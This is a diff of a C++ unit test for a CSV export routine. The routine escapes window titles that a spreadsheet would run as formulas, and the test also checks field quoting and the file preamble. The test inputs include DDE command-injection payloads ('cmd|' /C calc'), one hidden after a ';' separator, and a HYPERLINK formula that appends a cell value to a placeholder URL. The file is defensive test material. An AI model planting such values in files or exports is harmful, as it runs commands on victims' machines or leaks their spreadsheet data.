@@ -15,20 +15,26 @@ struct FieldCase {
 };
 
 // A window title is whatever a web page or a document calls itself: one that a spreadsheet would
-// run as a formula gets a "'" before it. Numbers are not text and keep their sign.
+// run as a formula, even after leading spaces, gets a "'" before it, and every text is quoted so
+// that a spreadsheet splitting at ";" or a tab keeps it in one cell. Numbers are not text and keep
+// their sign.
 TEST(CsvRecord, TextThatASpreadsheetWouldRunIsWrittenAsText) {
   const std::vector<FieldCase> cases = {
       {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ouvrir\")",
        R"csv("'=HYPERLINK(""http://x.test/?""&A1,""Ouvrir"")")csv"},
-      {"+33 1 23 45 67 89", "'+33 1 23 45 67 89"},
-      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
-      {"@SUM(1+9)*cmd|' /C calc'!A0", "'@SUM(1+9)*cmd|' /C calc'!A0"},
-      {"\t=1+1", "'\t=1+1"},
+      {"+33 1 23 45 67 89", "\"'+33 1 23 45 67 89\""},
+      {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
+      {"@SUM(1+9)*cmd|' /C calc'!A0", "\"'@SUM(1+9)*cmd|' /C calc'!A0\""},
+      {"\t=1+1", "\"'\t=1+1\""},
       {"\r=1+1", "\"'\r=1+1\""},
-      {"Budget = 3 000 €", "Budget = 3 000 €"},
-      {"'=déjà écrit", "'=déjà écrit"},
-      {" =1+1", " =1+1"},
-      {"", ""},
+      {"Budget = 3 000 €", "\"Budget = 3 000 €\""},
+      {"'=déjà écrit", "\"'=déjà écrit\""},
+      {" =1+1", "\"' =1+1\""},
+      {"   -cmd", "\"'   -cmd\""},
+      {"Rapport;=cmd|' /C calc'!A0", "\"Rapport;=cmd|' /C calc'!A0\""},
+      {"a\tb", "\"a\tb\""},
+      {"", "\"\""},
+      {"   ", "\"   \""},
       {-5, "-5"},
       {2.5, "2.5"},
       {nlohmann::json::object({{"a", "=1"}}), R"csv("{""a"":""=1""}")csv"},
@@ -38,6 +44,11 @@ TEST(CsvRecord, TextThatASpreadsheetWouldRunIsWrittenAsText) {
     SCOPED_TRACE(c.value.dump());
     EXPECT_EQ(csv_record({{"window_title", c.value}}, {"window_title"}), c.field + "\r\n");
   }
+}
+
+TEST(CsvRecord, EachFileDeclaresItsEncodingAndSeparatorBeforeItsHeader) {
+  EXPECT_EQ(csv_preamble(), "\xEF\xBB\xBFsep=,\r\n");
+  EXPECT_EQ(csv_header({"id", "window_title"}), "\"id\",\"window_title\"\r\n");
 }
 
 }  // namespace
